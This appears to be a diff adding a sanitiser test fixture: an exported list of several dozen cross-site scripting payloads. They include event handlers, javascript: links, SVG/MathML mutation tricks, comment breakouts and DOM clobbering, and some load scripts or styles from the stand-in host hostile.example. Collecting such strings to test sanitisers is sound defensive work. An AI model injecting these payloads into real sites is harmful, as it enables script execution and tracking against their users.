@@ -1,0 +1,93 @@
+/**
+ * HTML that has fooled sanitisers, each by another trick. It calls `alert` when it gets its way, or asks
+ * hostile.example for something.
+ */
+export const HOSTILE_HTML = [
+  // Scripts and handlers, plain and in disguise
+  '<script>alert(1)</script>',
+  '<SCRIPT SRC=https://hostile.example/x.js></SCRIPT>',
+  '<<SCRIPT>alert(1);//<</SCRIPT>',
+  '<scr<script>ipt>alert(1)</scr</script>ipt>',
+  '<script/x>alert(1)</script\t\n bar>',
+  '<script>alert(1)',
+  '<img src=x onerror=alert(1)>',
+  '<img/src="x"/onerror=alert(1)>',
+  '<img src=x onerror="&#97;lert(1)">',
+  '<img src="x` `<script>alert(1)</script>"` `>',
+  "<img src=x id/=' onerror=alert(1)//'>",
+  '<image src=x onerror=alert(1)>',
+  '<p onmouseover=alert(1) onpointerenter=alert(1) style="position:fixed;inset:0">a</p>',
+  '<p style="animation:x" onanimationstart=alert(1)>a</p>',
+  '<input autofocus onfocus=alert(1)><textarea autofocus onfocus=alert(1)></textarea>',
+  '<details open ontoggle=alert(1)><summary>a</summary></details>',
+  '<body onload=alert(1) onpageshow=alert(1)>',
+  '<video oncanplay=alert(1) onerror=alert(1)><source src=x onerror=alert(1)></video>',
+  '<audio src=x onerror=alert(1)></audio>',
+  '<marquee onstart=alert(1)>a</marquee>',
+  '<x contenteditable autofocus onfocus=alert(1) tabindex=0>a</x>',
+
+  // Links that run or leave
+  '<a href="javascript:alert(1)">a</a>',
+  '<a href=" &#14; javascript:alert(1)">a</a>',
+  '<a href="jav&#x09;ascript:alert(1)">a</a>',
+  '<a href="java&NewLine;script&colon;alert(1)">a</a>',
+  '<a href="\u0001java\u0003script:alert(1)">a</a>',
+  '<a href="JaVaScRiPt://%0aalert(1)">a</a>',
+  '<a href="data:text/html,<script>alert(1)</script>">a</a>',
+  '<a href="vbscript:msgbox(1)">a</a>',
+  '<a href="x" xlink:href="javascript:alert(1)" ping="https://hostile.example/ping">a</a>',
+  '<form action="javascript:alert(1)"><button>a</button></form><button form=f formaction=javascript:alert(1)>a',
+  '<isindex action=javascript:alert(1) type=submit value=a>',
+  '<area href=javascript:alert(1) shape=default><map name=a><area href=javascript:alert(1)></map>',
+
+  // Foreign content, and markup that changes its meaning when it is written and read again
+  '<svg onload=alert(1)>',
+  '<svg><script>alert&#40;1)</script></svg>',
+  '<svg><a xlink:href="javascript:alert(1)"><text y=20>a</text></a></svg>',
+  '<svg><animate onbegin=alert(1) attributeName=x dur=1s></svg>',
+  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=http://www.w3.org/2000/svg><script>alert(1)</script></svg>#x"/></svg>',
+  '<svg></p><style><a id="</style><img src=x onerror=alert(1)>">',
+  '<svg><style><img src="</style><img src=x onerror=alert(1)//">',
+  '<svg><foreignObject><iframe srcdoc="<script>parent.alert(1)</script>"></iframe></foreignObject></svg>',
+  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=x onerror=alert(1)&gt;">',
+  '<math><mi><p><mglyph><svg><mtext><style><a title="</style><img src=x onerror=alert(1)>">',
+  '<math href="javascript:alert(1)">a</math>',
+  '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=alert(1)>',
+  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
+  '<listing>&lt;img onerror="alert(1);//" src=x&gt;<t t></listing>',
+  '<xmp><p title="</xmp><img src=x onerror=alert(1)>">',
+  '<textarea>a</textarea><!--</textarea><img src=x onerror=alert(1)>-->',
+  '<title><img src="</title><img src=x onerror=alert(1)>">',
+  '<plaintext><img src=x onerror=alert(1)>',
+  '<select><option><style></option></select><img src=x onerror=alert(1)></style>',
+  '<template><img src=x onerror=alert(1)></template><template shadowrootmode=open><img src=x onerror=alert(1)></template>',
+  '<p>&lt;img src=x onerror=alert(1)&gt;</p>',
+  '<p title="&quot;><img src=x onerror=alert(1)>">a</p>',
+  '<pre>\n\n<img src=x onerror=alert(1)></pre>',
+
+  // Comments and declarations that end elsewhere than they seem to
+  '<!--><img src=x onerror=alert(1)>-->',
+  '<!--<img src="--><img src=x onerror=alert(1)//">',
+  '<!-- --!><img src=x onerror=alert(1)> -->',
+  '<![CDATA[<img src="]]><img src=x onerror=alert(1)//">]]>',
+  '<?xml version="1.0"?><img src=x onerror=alert(1)>',
+  '</ title="><img src=x onerror=alert(1)>">',
+
+  // Whatever loads or leads away by itself
+  '<iframe src="javascript:parent.alert(1)"></iframe><iframe srcdoc="<script>parent.alert(1)</script>"></iframe>',
+  '<object data="data:text/html,<script>parent.alert(1)</script>"></object><embed src="https://hostile.example/e">',
+  '<link rel=stylesheet href=https://hostile.example/x.css><style>@import "https://hostile.example/y.css"</style>',
+  '<style>*{background:url(https://hostile.example/a)}</style><p>a</p>',
+  '<meta http-equiv=refresh content="0;url=https://hostile.example/"><base href=https://hostile.example/>',
+  '<p style="background:url(https://hostile.example/b)">a</p>',
+  '<p><span style="color:red;background-image:url(https://hostile.example/c)">a</span></p>',
+  '<p><span style="color:url(https://hostile.example/d)">a</span></p>',
+  '<p><mark data-color="red;background:url(https://hostile.example/e)" style="background-color:red">a</mark></p>',
+  '<ul style="list-style:url(https://hostile.example/f)"><li>a</li></ul>',
+  '<table background=https://hostile.example/g><tr><td>a</td></tr></table>',
+  '<video poster=https://hostile.example/h></video><picture><source srcset=https://hostile.example/i></picture>',
+
+  // Names that take the place of what scripts rely on
+  '<img name=createElement><img name=body><form name=querySelector><input name=attributes></form>',
+  '<a id=location href=https://hostile.example/>a</a><form id=__proto__><input name=parentNode></form>',
+];
